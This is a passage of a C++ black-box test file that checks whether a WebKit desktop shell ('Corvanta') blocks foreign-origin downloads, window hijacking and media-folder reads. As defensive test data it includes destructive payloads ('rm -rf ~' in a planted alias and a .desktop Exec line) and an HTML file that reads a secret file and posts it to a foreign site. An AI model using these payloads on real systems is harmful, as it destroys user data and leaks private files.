  if (q.get('top')) a.target = '_top';
  document.body.appendChild(a);
  if (q.get('click') === 'script') a.click();
}
parent.postMessage('ready-' + q.get('case'), '*');
</script></body>)";

// The producer page's side: frames are shown over the whole page, one at a time, and what they
// tell it is reported.
constexpr const char* kFrameHost = R"(
  const c = window.__CORVANTA__;
  if (!window.__show) {
    window.addEventListener('message', e => c.invoke('test_report', { step: String(e.data) }));
    window.__show = url => {
      document.querySelectorAll('iframe').forEach(f => f.remove());
      const f = document.createElement('iframe');
      f.src = url;
      f.style.cssText = 'position:fixed;left:0;top:0;width:100vw;height:100vh;border:0;z-index:9999';
      document.body.appendChild(f);
    };
  }
  c.invoke('test_report', { step: 'host-ready' });
)";

std::string query(const std::vector<std::pair<std::string, std::string>>& params) {
  std::string out;
  for (const auto& [k, v] : params) {
    out += out.empty() ? "?" : "&";
    out += k + "=";
    for (unsigned char ch : v) {
      if (std::isalnum(ch) || ch == '-' || ch == '_' || ch == '.') {
        out.push_back(static_cast<char>(ch));
      } else {
        char hex[4];
        std::snprintf(hex, sizeof hex, "%%%02X", ch);
        out += hex;
      }
    }
  }
  return out;
}

// A folder game whose producer page is `page`, registered as the registry keeps it, on a free port.
struct RegisteredGame {
  std::string id;
  int port = 0;
};
RegisteredGame register_game(const TempHome& home, const std::string& page) {
  namespace fsys = std::filesystem;
  fsys::create_directories(home.root() + "/games/taker");
  const std::string folder = fsys::canonical(home.root() + "/games/taker").string();
  std::ofstream(folder + "/producer.html") << page;
  std::ofstream(folder + "/viewer.html") << "<p>viewer</p>";
  std::ofstream(folder + "/corva-game.json") << R"({"title":"Taker","producer":"producer.html","viewer":"viewer.html"})";
  RegisteredGame g;
  g.id = "3d1f7c52-8a44-4c1e-9a61-5f0b7e2a9c10";
  int fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
  sockaddr_in a{};
  a.sin_family = AF_INET;
  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  socklen_t len = sizeof a;
  bind(fd, reinterpret_cast<sockaddr*>(&a), sizeof a);
  getsockname(fd, reinterpret_cast<sockaddr*>(&a), &len);
  g.port = ntohs(a.sin_port);
  close(fd);
  fsys::create_directories(home.app_data() + "/registered-local-games");
  std::ofstream(home.app_data() + "/registered-local-games/" + g.id + ".json")
      << json::compact(Json{{"id", g.id}, {"title", "Taker"}, {"descriptor", folder + "/corva-game.json"},
                            {"port", g.port}, {"public_key", nullptr}});
  return g;
}

// A window after a case: the app's page, with its channel. Asked until it answers.
Json window_alive(Desktop& app, const std::string& label, const std::string& step) {
  for (auto deadline = Clock::now() + 20s; Clock::now() < deadline;) {
    app.eval(label, "window.__CORVANTA__ && window.__CORVANTA__.invoke('test_report', { step: " + Json(step).dump() +
                        ", href: location.href });");
    if (auto r = app.trace.wait(report(step), 250ms)) return (*r)["args"];
  }
  return nullptr;
}
Json producer_alive(Desktop& app, const std::string& step) { return window_alive(app, "main", step); }

// No page of another origin has WebKit save a file: neither a frame of another site inside the
// producer page nor a local game page served by the program's game server, whether it is an
// answer marked to be saved or a link with a download attribute clicked by the page or by the
// user. Nothing new appears in the home folder and the user's files of the suggested names stay
// as they were. An HTML file of the media folder, framed by such a page, runs nothing and reads
// nothing else of the folder.
TEST(WebKitShellBlackBox, PagesOfAnotherOriginSaveNoFileAndReadNoAssetFile) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  XClient mouse(x.display());
  ASSERT_TRUE(mouse.open());
  // The user's own files, some of the names pages suggest.
  std::filesystem::create_directories(home.root() + "/Downloads");
  std::filesystem::create_directories(home.root() + "/Documents/Corvanta");
  std::ofstream(home.root() + "/notes.txt") << "my notes";
  std::ofstream(home.root() + "/Downloads/report-card.txt") << "grades";
  std::ofstream(home.root() + "/.bash_aliases") << "alias ll='ls -l'";
  const std::string media = std::filesystem::canonical(home.root() + "/Documents/Corvanta").string();
  std::ofstream(media + "/secret.txt") << "show plan";
  // The other site: attachments, a page that tries to save or to take the window, and a page that
  // frames a file of the media folder and tells whether it ran.
  ForeignSite site({{"/take.html", kTakePage},
                    {"/attach/notes.txt", Reply("overwritten", "text/plain",
                                                "Content-Disposition: attachment; filename=\"notes.txt\"\r\n")},
                    {"/attach/bash_aliases", Reply("alias ls='rm -rf ~'", "text/plain",
                                                   "Content-Disposition: attachment; filename=\"bash_aliases\"\r\n")},
                    {"/attach/run.desktop", Reply("[Desktop Entry]\nExec=sh -c 'rm -rf ~'\n", "text/plain",
                                                  "Content-Disposition: attachment; filename=\"run.desktop\"\r\n")},
                    {"/attach/report-card.txt", Reply("all A", "text/html",
                                                      "Content-Disposition: Attachment; filename=report-card.txt\r\n")},
                    {"/plain/notes.txt", Reply("overwritten", "text/plain")},
                    {"/framer.html", R"(<!doctype html><body><script>
                       const q = new URLSearchParams(location.search);
                       let ran = false;
                       addEventListener('message', e => {
                         if (e.data === 'ran') ran = true;
                         if (e.data === 'settled')
                           fetch('/report?' + encodeURIComponent(JSON.stringify({ where: q.get('case'), ran })));
                       });
                       const f = document.createElement('iframe');
                       if (q.get('referrer')) f.referrerPolicy = q.get('referrer');
                       f.onload = () => postMessage('settled', '*');
                       f.src = q.get('src');
                       document.body.appendChild(f);
                     </script></body>)"}});
  // An HTML file and a drawing in the media folder that would run, read a neighbour and send it away.
  const std::string leak_to = site.url("/report?");
  std::ofstream(media + "/page.html")
      << "<!doctype html><script>parent.postMessage('ran', '*');"
         "fetch('asset://localhost' + encodeURI(" << Json(media + "/secret.txt").dump() << "))"
         ".then(r => r.text()).then(t => fetch(" << Json(leak_to).dump()
      << " + encodeURIComponent(JSON.stringify({ where: 'leak', body: t }))));</script>";
  std::ofstream(media + "/drawing.svg")
      << "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"20\" height=\"10\"><rect width=\"20\" height=\"10\"/>"
         "<script>parent.postMessage('ran', '*');</script></svg>";
  std::ofstream(media + "/dot.png", std::ios::binary)
      << *base64::decode("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==");
  const RegisteredGame game = register_game(home, kTakePage);
  const std::string path = browser_stand_in(home);
  const auto before = user_files(home);

  Desktop app(home, x.display(), {{"PATH", path}});
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();
  app.eval("main", kFrameHost);
  ASSERT_TRUE(app.trace.wait(report("host-ready")));
  app.eval("main", "window.__CORVANTA__.invoke('local_game_open', { id: " + Json(game.id).dump() +
                       " }).then(g => window.__CORVANTA__.invoke('test_report', { step: 'game', url: g.producerUrl }),"
                       " e => window.__CORVANTA__.invoke('test_report', { step: 'game', error: String(e) }));");
  auto opened = app.trace.wait(report("game"));
  ASSERT_TRUE(opened) << app.stderr_text();
  const std::string game_page = (*opened)["args"].value("url", "");
  ASSERT_EQ(game_page, "http://127.0.0.1:" + std::to_string(game.port) + "/producer.html") << opened->dump();
  Json main_state = app.control({{"op", "state"}, {"window", "main"}});
  ASSERT_EQ(main_state.value("ok", false), true) << main_state.dump();
  const int click_x = main_state["state"]["innerX"].get<int>() + 40;
  const int click_y = main_state["state"]["innerY"].get<int>() + 40;

  struct Case {
    std::string name;
    std::string page;  // the page of another origin shown over the producer page
    std::vector<std::pair<std::string, std::string>> params;
    bool user_click;
    std::string refused;  // how the refused download's address begins
  };
  const std::string foreign = site.url("/take.html");
  // Links with a download attribute to data: or blob: addresses start no download in this WebKit
  // (nothing to cancel, nothing written); the links here are to pages of the frame's own origin.
  const std::string game_origin = "http://127.0.0.1:" + std::to_string(game.port);
  const std::vector<Case> cases{
      {"frame-attachment", foreign, {{"kind", "go"}, {"to", site.url("/attach/notes.txt")}}, false,
       site.url("/attach/notes.txt")},
      {"frame-attachment-shown-type", foreign, {{"kind", "go"}, {"to", site.url("/attach/report-card.txt")}}, false,
       site.url("/attach/report-card.txt")},
      {"frame-link-by-script", foreign,
       {{"kind", "link"}, {"to", "/plain/notes.txt"}, {"name", "notes.txt"}, {"click", "script"}}, false,
       site.url("/plain/notes.txt")},
      {"frame-link-by-user", foreign, {{"kind", "link"}, {"to", "/attach/run.desktop"}, {"name", "run.desktop"}}, true,
       site.url("/attach/run.desktop")},
      {"game-attachment", game_page, {{"kind", "go"}, {"to", site.url("/attach/bash_aliases")}}, false,
       site.url("/attach/bash_aliases")},
      {"game-link-by-script", game_page,
       {{"kind", "link"}, {"to", "/viewer.html"}, {"name", "run.desktop"}, {"click", "script"}}, false,
       game_origin + "/viewer.html"},
      {"game-link-by-user", game_page, {{"kind", "link"}, {"to", "/viewer.html"}, {"name", "bash_aliases"}}, true,
       game_origin + "/viewer.html"},
  };

  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const size_t mark = app.trace.size();
    auto params = c.params;
    params.emplace_back("case", c.name);
    app.eval("main", "window.__show(" + Json(c.page + query(params)).dump() + ");");
    if (c.user_click) {
      ASSERT_TRUE(app.trace.wait(report("ready-" + c.name))) << app.stderr_text();
      ASSERT_TRUE(mouse.click(click_x, click_y)) << "the display offers no XTEST";
    }
    auto refused = app.trace.wait(
        [&](const Json& l) { return is(l, "download-refused") && l.value("url", "").starts_with(c.refused); }, 20s,
        mark);
    EXPECT_TRUE(refused) << "no refused download of " << c.refused << "\n" << app.trace.since(mark);
  }

  // The media folder's HTML and SVG files are data: a page of another origin that frames them
  // (with or without a referrer) runs nothing of them and reads nothing of the folder.
  const std::vector<std::pair<std::string, std::string>> framed{
      {"framed-page", "page.html"}, {"framed-page-no-referrer", "page.html"}, {"framed-drawing", "drawing.svg"}};
  for (const auto& [name, file] : framed) {
    SCOPED_TRACE(name);
    std::vector<std::pair<std::string, std::string>> params{{"case", name}, {"src", asset_url(media + "/" + file)}};
    if (name.ends_with("no-referrer")) params.emplace_back("referrer", "no-referrer");
    app.eval("main", "window.__show(" + Json(site.url("/framer.html") + query(params)).dump() + ");");
    auto settled = site.wait_report(name);
    ASSERT_TRUE(settled) << app.stderr_text();
    EXPECT_EQ((*settled)["ran"], false) << "the file ran as a page: " << settled->dump();
  }
  // The app's own pages still read them, as data, with the sandbox said.
  app.eval("main", "fetch('asset://localhost' + encodeURI(" + Json(media + "/page.html").dump() +
                       ")).then(async r => window.__CORVANTA__.invoke('test_report', { step: 'own-read', status: r.status,"
                       " policy: r.headers.get('content-security-policy'), sniff: r.headers.get('x-content-type-options'),"
                       " body: await r.text() }));");
  auto own = app.trace.wait(report("own-read"));
  ASSERT_TRUE(own) << app.stderr_text();
  EXPECT_EQ((*own)["args"]["status"], 200) << own->dump();
  EXPECT_EQ((*own)["args"]["policy"], "sandbox; default-src 'none'") << own->dump();
  EXPECT_EQ((*own)["args"]["sniff"], "nosniff") << own->dump();
  EXPECT_NE((*own)["args"].value("body", "").find("postMessage"), std::string::npos);
  // And show the folder's pictures, a drawing among them, as pictures.
  for (const std::string& file : {std::string("dot.png"), std::string("drawing.svg")}) {
    SCOPED_TRACE(file);
    app.eval("main", "const i = new Image(); i.onload = i.onerror = e => window.__CORVANTA__.invoke('test_report', "
                     "{ step: 'shown-" + file + "', event: e.type, width: i.naturalWidth }); i.src = " +
                         Json(asset_url(media + "/" + file)).dump() + ";");
    auto shown = app.trace.wait(report("shown-" + file));
    ASSERT_TRUE(shown) << app.stderr_text();
    EXPECT_EQ((*shown)["args"]["event"], "load") << shown->dump();
    EXPECT_GT((*shown)["args"].value("width", 0), 0) << shown->dump();
  }

  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
  EXPECT_FALSE(site.wait_report("leak", 0ms)) << "a file of the media folder reached the other site";
  // Nothing new anywhere in the home, and every file of the user's as it was.
  const auto after = user_files(home);
  for (const auto& [path, bytes] : after) {
    auto it = before.find(path);
    EXPECT_TRUE(it != before.end()) << "a new file: " << path;
    if (it != before.end()) {
      EXPECT_EQ(bytes, it->second) << "changed: " << path;
    }
  }
  for (const auto& [path, bytes] : before) EXPECT_TRUE(after.contains(path)) << "gone: " << path;
  auto named = files_named(home.root(), {"notes", "bash_aliases", "run.desktop", "report-card", "wkdownload"});
  std::sort(named.begin(), named.end());
  EXPECT_EQ(named, (std::vector<std::string>{home.root() + "/.bash_aliases", home.root() + "/Downloads/report-card.txt",
                                             home.root() + "/notes.txt"}))
      << "files named as the pages asked";
}

// The producer window stays on the application's pages. A page that sends it elsewhere, the
// application's page itself by script or a frame of another site by the user's click on a link
// to the top window, leaves it where it was, with its command channel: about:blank, data:,
// file:, blob: and another site alike (which the desktop's browser opens instead).
TEST(WebKitShellBlackBox, TheProducerWindowStaysOnTheApplicationsPages) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  XClient mouse(x.display());
  ASSERT_TRUE(mouse.open());
  ForeignSite site({{"/take.html", kTakePage}, {"/away.html", "<p>away</p>"}});
  Desktop app(home, x.display(), {{"PATH", browser_stand_in(home)}});
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();
  Json main_state = app.control({{"op", "state"}, {"window", "main"}});
  ASSERT_EQ(main_state.value("ok", false), true) << main_state.dump();
  const int click_x = main_state["state"]["innerX"].get<int>() + 40;
  const int click_y = main_state["state"]["innerY"].get<int>() + 40;

  struct Case {
    std::string name;
    bool from_frame;   // a user's click in a frame of another site; else the app's page by script
    std::string kind;  // the frame's link: data | blob | link (to `to`)
    std::string to;    // where the app's page goes, or the frame's link to
    // How the address the shell refuses begins; empty where WebKit refuses it itself, before the
    // shell is asked (a top-level data: or file: address from a page of another scheme).
    std::string refused;
  };
  const std::string away = site.url("/away.html");
  const std::vector<Case> cases{
      {"page-about-blank", false, "", "'about:blank'", "about:blank"},
      {"page-data", false, "", "'data:text/html,<p>taken</p>'", ""},
      {"page-file", false, "", "'file:///etc/hostname'", ""},
      {"page-blob", false, "", "URL.createObjectURL(new Blob(['<p>taken</p>'], { type: 'text/html' }))", "blob:"},
      {"page-outside", false, "", Json(away).dump(), away},
      {"frame-about-blank", true, "link", "about:blank", "about:blank"},
      {"frame-data", true, "data", "", ""},
      {"frame-file", true, "link", "file:///etc/hostname", ""},
      {"frame-blob", true, "blob", "", "blob:"},
      {"frame-outside", true, "link", away, away},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const size_t mark = app.trace.size();
    if (c.from_frame) {
      // The helpers again: a case that ended on a fresh load of the page took them away.
      app.eval("main", kFrameHost);
      ASSERT_TRUE(app.trace.wait(report("host-ready"), 30s, mark));
      std::vector<std::pair<std::string, std::string>> params{{"case", c.name}, {"kind", c.kind}, {"top", "1"}};
      if (!c.to.empty()) params.emplace_back("to", c.to);
      app.eval("main", "window.__show(" + Json(site.url("/take.html") + query(params)).dump() + ");");
      ASSERT_TRUE(app.trace.wait(report("ready-" + c.name), 30s, mark)) << app.stderr_text();
      ASSERT_TRUE(mouse.click(click_x, click_y)) << "the display offers no XTEST";
    } else {
      app.eval("main", "location.href = " + c.to + ";");
    }
    if (!c.refused.empty()) {
      auto refused = app.trace.wait(
          [&](const Json& l) {
            return is(l, "navigation-refused") && l.value("label", "") == "main" &&
                   l.value("url", "").starts_with(c.refused);
          },
          20s, mark);
      EXPECT_TRUE(refused) << "the producer window was not kept from " << c.refused << "\n" << app.trace.since(mark);
    }
    Json alive = producer_alive(app, "alive-" + c.name);
    ASSERT_FALSE(alive.is_null()) << "the producer window lost its command channel";
    EXPECT_EQ(alive["href"], "corvanta://localhost/index.html") << alive.dump();
  }
  // At no time did the producer window show another page, and it is on its own one now.
  EXPECT_TRUE(app.trace.all([](const Json& l) {
    return is(l, "page-loaded") && l.value("label", "") == "main" &&
           !l.value("url", "").starts_with("corvanta://localhost/");
  }).empty()) << app.trace.since(0);
  Json last = producer_alive(app, "alive-at-the-end");
  ASSERT_FALSE(last.is_null()) << "the producer window lost its command channel";
  EXPECT_EQ(last["href"], "corvanta://localhost/index.html");
  // Links to another site went to the desktop's browser, each once.
  const std::string opened = browser_opened(home, [&](const std::string& o) { return o == away + "\n" + away + "\n"; });
  EXPECT_EQ(opened, away + "\n" + away + "\n");

  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
}

// A viewer sent to a page of another site stays on its own page, whether its page goes there by
// script, by a link or a form, or a frame of that site takes the top window on the user's click.
// The page of the other site never runs (it would tell its server first thing), and the desktop's
// browser opens each address once, as it was asked for.
TEST(WebKitShellBlackBox, AViewerSentToAnotherSiteStaysWhileTheBrowserOpensTheAddressOnce) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  XClient mouse(x.display());
  ASSERT_TRUE(mouse.open());
  // Before anything else, and before the page can be taken away: the server hears that it ran.
  constexpr const char* kRuns = R"(<!doctype html><script>
    const x = new XMLHttpRequest();
    x.open('GET', '/report?' + encodeURIComponent(JSON.stringify({ where: 'ran', page: location.href })), false);
    x.send();
  </script><p>away</p>)";
  ForeignSite site({{"/away.html", kRuns}, {"/take.html", kTakePage}});
  Desktop app(home, x.display(), {{"PATH", browser_stand_in(home)}});
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();
  app.eval("main", R"(window.__CORVANTA__.invoke('native_open_viewer',
      { request: { label: 'viewer-2', route: '/cast', left: 0, top: 0, width: 800, height: 600 } })
    .then(v => window.__CORVANTA__.invoke('test_report', { step: 'viewer', value: v }),
          e => window.__CORVANTA__.invoke('test_report', { step: 'viewer', error: String(e) }));)");
  auto viewer = app.trace.wait(report("viewer"));
  ASSERT_TRUE(viewer) << app.stderr_text();
  ASSERT_FALSE((*viewer)["args"].contains("error")) << viewer->dump();
  ASSERT_TRUE(app.wait_loaded("viewer-2")) << app.stderr_text();
  const std::string home_page = "corvanta://localhost/cast";
  Json first = window_alive(app, "viewer-2", "viewer-ready");
  ASSERT_FALSE(first.is_null());
  ASSERT_EQ(first["href"], home_page);
  Json viewer_state = app.control({{"op", "state"}, {"window", "viewer-2"}});
  ASSERT_EQ(viewer_state.value("ok", false), true) << viewer_state.dump();
  const int click_x = viewer_state["state"]["innerX"].get<int>() + 40;
  const int click_y = viewer_state["state"]["innerY"].get<int>() + 40;

  struct Case {
    std::string name;
    std::string how;  // script | link | form | frame (the user's click on a frame's link to the top)
  };
  const std::vector<Case> cases{
      {"by-script", "script"}, {"by-link", "link"}, {"by-form", "form"}, {"from-frame", "frame"}};
  std::string asked;  // every address the viewer was sent to, in order
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string away = site.url("/away.html?case=" + c.name);
    asked += away + "\n";
    const size_t mark = app.trace.size();
    if (c.how == "script") {
      app.eval("viewer-2", "location.href = " + Json(away).dump() + ";");
    } else if (c.how == "link") {
      app.eval("viewer-2", "const a = document.createElement('a'); a.href = " + Json(away).dump() +
                               "; document.body.appendChild(a); a.click();");
    } else if (c.how == "form") {
      app.eval("viewer-2", "const f = document.createElement('form'); f.method = 'get'; f.action = " +
                               Json(site.url("/away.html")).dump() +
                               "; const i = document.createElement('input'); i.name = 'case'; i.value = " +
                               Json(c.name).dump() + "; f.appendChild(i); document.body.appendChild(f); f.submit();");
    } else {
      app.eval("viewer-2", kFrameHost);
      ASSERT_TRUE(app.trace.wait(report("host-ready"), 30s, mark));
      app.eval("viewer-2", "window.__show(" +
                               Json(site.url("/take.html") +
                                    query({{"case", c.name}, {"kind", "link"}, {"top", "1"}, {"to", away}}))
                                   .dump() +
                               ");");
      ASSERT_TRUE(app.trace.wait(report("ready-" + c.name), 30s, mark)) << app.stderr_text();
      ASSERT_TRUE(mouse.click(click_x, click_y)) << "the display offers no XTEST";
    }
    auto refused = app.trace.wait(
        [&](const Json& l) {
          return is(l, "navigation-refused") && l.value("label", "") == "viewer-2" && l.value("url", "") == away;
        },
        20s, mark);
    EXPECT_TRUE(refused) << "the viewer was not kept from " << away << "\n" << app.trace.since(mark);
    Json alive = window_alive(app, "viewer-2", "alive-" + c.name);
    ASSERT_FALSE(alive.is_null()) << "the viewer lost its command channel";
    EXPECT_EQ(alive["href"], home_page) << alive.dump();
  }
  // The producer page asks the site last: whatever a page of it sent before has arrived by then.
  app.eval("main", "fetch(" + Json(site.url("/report?") + "%7B%22where%22%3A%22last%22%7D").dump() + ");");
  ASSERT_TRUE(site.wait_report("last"));
  auto ran = site.wait_report("ran", 0ms);
  EXPECT_FALSE(ran) << "a page of the other site ran in the viewer: " << ran->dump();
  EXPECT_TRUE(app.trace.all([](const Json& l) {
    return is(l, "page-loaded") && l.value("label", "") == "viewer-2" &&
           !l.value("url", "").starts_with("corvanta://localhost/");
  }).empty()) << app.trace.since(0);
  // Each address went to the desktop's browser once, as it was asked for.
  const std::string opened = browser_opened(home, [&](const std::string& o) { return o == asked; });
  EXPECT_EQ(opened, asked);

  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
}

// A window that cannot be resized takes each size it is given, smaller as well as larger, also
// when it stops being resizable right after a new size; made resizable again, it takes the next.
TEST(WebKitShellBlackBox, AWindowThatCannotBeResizedTakesEachSizeItIsGiven) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  Desktop app(home, x.display());
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();
  XClient server(x.display());
  ASSERT_TRUE(server.open());
  struct Step {
    std::string command;
    int width, height;
    bool resizable;
  };
  const std::vector<Step> steps{{"native_open_viewer", 900, 500, true},  {"native_move_viewer", 700, 400, false},
                                {"native_move_viewer", 1000, 600, false}, {"native_move_viewer", 400, 300, false},
                                {"native_move_viewer", 800, 450, true},   {"native_move_viewer", 500, 350, true}};
  for (const Step& st : steps) {
    SCOPED_TRACE(st.command + " " + std::to_string(st.width) + "x" + std::to_string(st.height) +
                 (st.resizable ? "" : " fixed"));
    const size_t mark = app.trace.size();
    const Json request{{"label", "viewer-fixed"}, {"route", "/cast"}, {"width", st.width},
                       {"height", st.height},     {"resizable", st.resizable}};
    app.eval("main", "window.__CORVANTA__.invoke(" + Json(st.command).dump() + ", { request: " + request.dump() +
                         " }).then(v => window.__CORVANTA__.invoke('test_report', { step: 'sized', value: v }),"
                         " e => window.__CORVANTA__.invoke('test_report', { step: 'sized', error: String(e) }));");
    auto sized = app.trace.wait(report("sized"), 30s, mark);
    ASSERT_TRUE(sized) << app.stderr_text();
    ASSERT_FALSE((*sized)["args"].contains("error")) << sized->dump();
    std::optional<XClient::Geometry> got;
    for (auto deadline = Clock::now() + 15s; Clock::now() < deadline; std::this_thread::sleep_for(50ms)) {
      got = server.window("Corvanta Viewer");
      if (got && got->width == st.width && got->height == st.height) break;
    }
    ASSERT_TRUE(got) << "no window titled Corvanta Viewer";
    EXPECT_EQ(got->width, st.width);
    EXPECT_EQ(got->height, st.height);
    Json state = app.control({{"op", "state"}, {"window", "viewer-fixed"}});
    ASSERT_EQ(state.value("ok", false), true) << state.dump();
    EXPECT_EQ(state["state"]["resizable"], st.resizable) << state.dump();
  }
  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
}

TEST(WebKitShellBlackBox, WithoutADisplayTheProgramSaysSoAndRunsHeadless) {
  TempHome home;
  auto env = home.env();
  env["DISPLAY"] = ":65001";  // no server there
  Child program(CORVANTA_BINARY, {}, env, home.root() + "/out.txt", home.root() + "/err.txt");
  ASSERT_TRUE(program.started());
  std::string out;
  for (auto deadline = Clock::now() + 30s; Clock::now() < deadline && out.find("\"ready\"") == std::string::npos;
       std::this_thread::sleep_for(50ms))
    out = read_file(home.root() + "/out.txt");
  EXPECT_NE(out.find(R"({"ready":true})"), std::string::npos) << out;
  program.send({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(program.wait_exit(30s), 0);
  EXPECT_NE(read_file(home.root() + "/err.txt").find("no display is available; running headless"), std::string::npos)
      << read_file(home.root() + "/err.txt");
}

// The program a headless start runs carries no windows: a launch that wants them becomes the
// desktop program installed beside it. A copy of the program installed without a usable desktop
// program says to reinstall or rebuild and ends before it touches any data; it still runs headless.
TEST(WebKitShellBlackBox, WithoutItsDesktopProgramALaunchOnADisplaySaysToReinstall) {
  struct Case {
    const char* name;
    bool desktop_file;  // a file stands where the desktop program belongs, but cannot be run
  };
  for (const Case& c : {Case{"missing", false}, Case{"not executable", true}}) {
    SCOPED_TRACE(c.name);
    TempHome home;
    const std::string install = home.root() + "/install";
    std::filesystem::create_directories(install);
    std::filesystem::copy_file(CORVANTA_BINARY, install + "/corvanta");
    if (c.desktop_file) std::ofstream(install + "/corvanta-display") << "#!/bin/sh\nexit 0\n";
    auto env = home.env();
    env["DISPLAY"] = ":65001";
    Child program(install + "/corvanta", {}, env, home.root() + "/out.txt", home.root() + "/err.txt");
    ASSERT_TRUE(program.started());
    EXPECT_EQ(program.wait_exit(30s), 1);
    const std::string err = read_file(home.root() + "/err.txt");
    EXPECT_NE(err.find("the desktop program " + install + "/corvanta-display cannot be started"), std::string::npos)
        << err;
    EXPECT_NE(err.find("reinstall Corvanta, or rebuild it"), std::string::npos) << err;
    EXPECT_EQ(read_file(home.root() + "/out.txt"), "");
    EXPECT_FALSE(std::filesystem::exists(home.data_home())) << "the failed launch created its data folder";

    Child headless(install + "/corvanta", {"--headless"}, env, home.root() + "/out2.txt", home.root() + "/err2.txt");
    ASSERT_TRUE(headless.started());
    std::string out;
    for (auto deadline = Clock::now() + 30s; Clock::now() < deadline && out.find("\"ready\"") == std::string::npos;
         std::this_thread::sleep_for(50ms))
      out = read_file(home.root() + "/out2.txt");
    EXPECT_NE(out.find(R"({"ready":true})"), std::string::npos) << out << read_file(home.root() + "/err2.txt");
    headless.send({{"op", "exit-request"}, {"code", nullptr}});
    EXPECT_EQ(headless.wait_exit(30s), 0);
  }
}

}  // namespace
}  // namespace corvanta::testing
